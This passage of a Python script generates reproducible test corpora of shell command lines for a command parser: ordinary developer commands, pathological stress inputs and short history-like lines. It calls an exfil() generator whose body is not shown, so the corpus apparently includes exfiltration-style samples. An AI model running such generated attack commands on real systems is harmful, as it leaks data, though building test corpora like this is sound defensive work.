        if roll < 0.93:
            return self.exfil()
        if roll < 0.965:
            return self.zsh()
        if roll < 0.98:
            return self.parse_error()
        return self.c(["", " ", "   ", "# just a comment", "ls # trailing comment", "\t", ";", "&", "|"])


def corpus_lines():
    gen = Gen(random.Random(SEED))
    seen = set()
    lines = []
    blanks = 0
    while len(lines) < COUNT:
        cmd = gen.one()
        assert "\n" not in cmd, repr(cmd)
        if cmd.strip() == "" or cmd.lstrip().startswith("#"):
            # a handful of empty/comment-only rows, not thousands of repeats
            if blanks >= 12 or cmd in seen:
                continue
            blanks += 1
        elif cmd in seen:
            continue
        seen.add(cmd)
        lines.append(cmd)
    return lines


def pathological_rows():
    rng = random.Random(SEED + 1)
    gen = Gen(rng)
    rows = []

    # A single pipeline of about 20 KB.
    stages = [gen.producer()]
    while sum(len(s) + 3 for s in stages) < 20000:
        stages.append(gen.filt())
    rows.append(("pipeline_20kb", " | ".join(stages)))

    # Lists of 1,000 commands.
    rows.append(("and_list_1000", " && ".join("echo %d" % i for i in range(1000))))
    rows.append(("seq_list_1000", "; ".join(gen.simple() for _ in range(1000))))
    rows.append(("mixed_list_1000", "".join(
        (gen.c([" && ", " || ", "; ", " | "]) if i else "") + gen.simple() for i in range(1000))))

    # One command whose single argument is 20 KB long.
    rows.append(("long_argument_20kb", "echo " + "".join(rng.choice("abcdefghij") for _ in range(20000))))
    # Nesting: subshells and command substitutions 100 deep.
    rows.append(("nested_subshell_100", "(" * 100 + "ls" + ")" * 100))
    rows.append(("nested_substitution_100", "echo " + "$(echo " * 100 + "x" + ")" * 100))
    # A heredoc of 1,000 lines.
    rows.append(("heredoc_1000_lines", "cat <<EOF" + NEWLINE_MARK +
                 NEWLINE_MARK.join("line %d $HOME `id`" % i for i in range(1000)) + NEWLINE_MARK + "EOF"))
    return rows


SHORT_SEED = 20261214
SHORT_COUNT = 2000


def short_lines():
    r = random.Random(SHORT_SEED)
    c = r.choice
    src = ["src", "src/components", "lib", "tests", "app", "cmd", "internal", "docs", "scripts", "."]
    files = ["README.md", "package.json", "Makefile", "main.go", "app.py", "src/index.ts", "Cargo.toml",
             "setup.py", "src/main.rs", "tests/test_api.py", "go.mod", "pyproject.toml", "Dockerfile",
             "docker-compose.yml", ".gitignore", "src/utils.js", "CHANGELOG.md", "config.yaml", "server.log"]
    words = ["TODO", "FIXME", "error", "import", "def main", "useState", "fn new", "panic", "deprecated", "http"]
    branches = ["main", "develop", "feature/login", "fix/typo", "origin/main", "HEAD~1", "release/2.1"]
    pkgs = ["requests", "lodash", "react", "pytest", "express", "numpy", "typescript", "serde", "clap"]
    ext = ["py", "ts", "js", "go", "rs", "md", "json", "yaml", "sh", "c"]

    def simple():
        return c([
            lambda: "git status",
            lambda: "git status -s",
            lambda: "git diff",
            lambda: "git diff --stat",
            lambda: "git diff %s" % c(files),
            lambda: "git log --oneline -%d" % r.randint(3, 30),
            lambda: "git log --oneline %s..HEAD" % c(branches),
            lambda: "git add %s" % c(files + ["-A", ".", "-p"]),
            lambda: "git commit -m \"%s\"" % c(["fix tests", "update deps", "wip", "refactor parser", "docs"]),
            lambda: "git checkout %s" % c(branches),
            lambda: "git checkout -b %s" % c(["feature/x", "fix/bug-%d" % r.randint(1, 999), "spike"]),
            lambda: "git branch -a",
            lambda: "git pull",
            lambda: "git push origin %s" % c(branches[:4]),
            lambda: "git stash",
            lambda: "git show HEAD",
            lambda: "git blame %s" % c(files),
            lambda: "git rebase -i HEAD~%d" % r.randint(2, 6),
            lambda: "ls",
            lambda: "ls -la",
            lambda: "ls -la %s" % c(src),
            lambda: "ls %s" % c(src),
            lambda: "ll",
            lambda: "pwd",
            lambda: "cd %s" % c(src + ["..", "~", "-"]),
            lambda: "cat %s" % c(files),
            lambda: "head -n %d %s" % (r.randint(5, 50), c(files)),
            lambda: "tail -n %d %s" % (r.randint(5, 100), c(files)),
            lambda: "tail -f %s" % c(["server.log", "logs/app.log", "/var/log/syslog"]),
            lambda: "wc -l %s" % c(files),
            lambda: "grep -rn %s %s" % (c(words).split()[0], c(src)),
            lambda: "grep -r \"%s\" %s" % (c(words), c(src)),
            lambda: "rg %s" % c(words).split()[0],
            lambda: "find %s -name '*.%s'" % (c(src), c(ext)),
            lambda: "npm test",
            lambda: "npm install",
            lambda: "npm install %s" % c(pkgs),
            lambda: "npm run %s" % c(["build", "dev", "lint", "test", "start", "format"]),
            lambda: "npx tsc --noEmit",
            lambda: "yarn %s" % c(["", "build", "test", "add " + c(pkgs)]),
            lambda: "pip install %s" % c(pkgs),
            lambda: "pip install -r requirements.txt",
            lambda: "python %s" % c(["app.py", "manage.py runserver", "-m pytest", "-m venv .venv", "setup.py test"]),
            lambda: "python3 -m pytest %s -x" % c(["", "tests", "tests/test_api.py", "-k parse"]),
            lambda: "pytest -q",
            lambda: "make",
            lambda: "make %s" % c(["test", "clean", "build", "install", "lint", "-j4"]),
            lambda: "cargo %s" % c(["build", "test", "run", "clippy", "fmt", "check", "build --release"]),
            lambda: "go %s" % c(["test ./...", "build ./...", "run .", "vet ./...", "mod tidy"]),
            lambda: "docker ps",
            lambda: "docker compose up -d",
            lambda: "docker build -t app .",
            lambda: "kubectl get pods",
            lambda: "kubectl logs %s" % c(["api-0", "web-7d9f", "worker-1"]),
            lambda: "mkdir -p %s" % c(["build", "dist", "tmp", "src/new", "tests/fixtures"]),
            lambda: "touch %s" % c(files),
            lambda: "cp %s %s.bak" % (c(files), c(files)),
            lambda: "mv %s %s" % (c(files), c(src)),
            lambda: "rm %s" % c(["a.out", "tmp.txt", "build/app", "*.pyc", "-f core"]),
            lambda: "rm -rf %s" % c(["build", "dist", "node_modules", "target", "__pycache__", ".venv"]),
            lambda: "chmod +x %s" % c(["scripts/deploy.sh", "run.sh", "bin/tool"]),
            lambda: "echo $%s" % c(["PATH", "HOME", "SHELL", "PWD", "GOPATH"]),
            lambda: "export %s=%s" % (c(["NODE_ENV", "DEBUG", "RUST_LOG", "PORT"]), c(["1", "debug", "8080", "dev"])),
            lambda: "which %s" % c(["python", "node", "go", "cargo", "gcc"]),
            lambda: "du -sh %s" % c(src + ["*", "node_modules"]),
            lambda: "df -h",
            lambda: "ps aux",
            lambda: "top -b -n 1",
            lambda: "curl -s %s" % c(["http://localhost:3000/health", "https://api.example.com/v1/status"]),
            lambda: "code .",
            lambda: "vim %s" % c(files),
            lambda: "clear",
            lambda: "history",
            lambda: "node --version",
            lambda: "diff %s %s.bak" % (c(files), c(files)),
            lambda: "tree -L 2 %s" % c(src),
            lambda: "jq . %s" % c(["package.json", "tsconfig.json", "data.json"]),
        ])()

    def filt():
        return c(["head -%d" % r.randint(5, 40), "tail -%d" % r.randint(5, 40), "wc -l", "sort", "sort | uniq -c",
                  "grep -v test", "grep %s" % c(words).split()[0], "less", "jq .%s" % c(["scripts", "name", "[0]"]),
                  "cut -d: -f1", "awk '{print $2}'", "xargs wc -l", "sort -n", "uniq"])

    def producer():
        return c(["cat %s" % c(files), "git log --oneline", "git diff --name-only", "ls -la %s" % c(src),
                  "grep -rn %s %s" % (c(words).split()[0], c(src)), "ps aux", "find . -name '*.%s'" % c(ext),
                  "cat package.json", "docker ps", "git branch", "history", "env", "kubectl get pods"])

    # Repeats stay in, as in a real history: the same few commands come back
    # all day long.
    lines = []
    while len(lines) < SHORT_COUNT:
        roll = r.random()
        if roll < 0.72:
            cmd = simple()
        elif roll < 0.93:
            cmd = producer() + " | " + filt()
        elif roll < 0.97:
            cmd = producer() + " | " + filt() + " | " + filt()
        else:
            cmd = simple() + " && " + simple()
        lines.append(cmd.strip().replace("  ", " "))
    return lines


def render():
    corpus = "".join(line + "\n" for line in corpus_lines())
    patho = "".join("%s\t%s\n" % row for row in pathological_rows())
    short = "".join(line + "\n" for line in short_lines())
    return corpus, patho, short


def main():
    ap = argparse.ArgumentParser(description=__doc__.split("\n")[0])
    ap.add_argument("--check", action="store_true", help="compare with the files on disk instead of writing")
    ap.add_argument("--out-dir", default=HERE)
    args = ap.parse_args()
    files = dict(zip(("corpus.txt", "pathological.txt", "short.txt"), render()))
    status = 0
    for name, text in files.items():
        path = os.path.join(args.out_dir, name)
        data = text.encode("utf-8")
        if args.check:
            try:
                with open(path, "rb") as f:
                    same = f.read() == data
            except OSError:
                same = False
            if not same:
                print("%s differs from a fresh generation" % path, file=sys.stderr)
                status = 1
        else:
            with open(path, "wb") as f:
                f.write(data)
            print("wrote %s (%d rows, %d bytes)" % (path, text.count("\n"), len(data)))
    return status


if __name__ == "__main__":
    sys.exit(main())
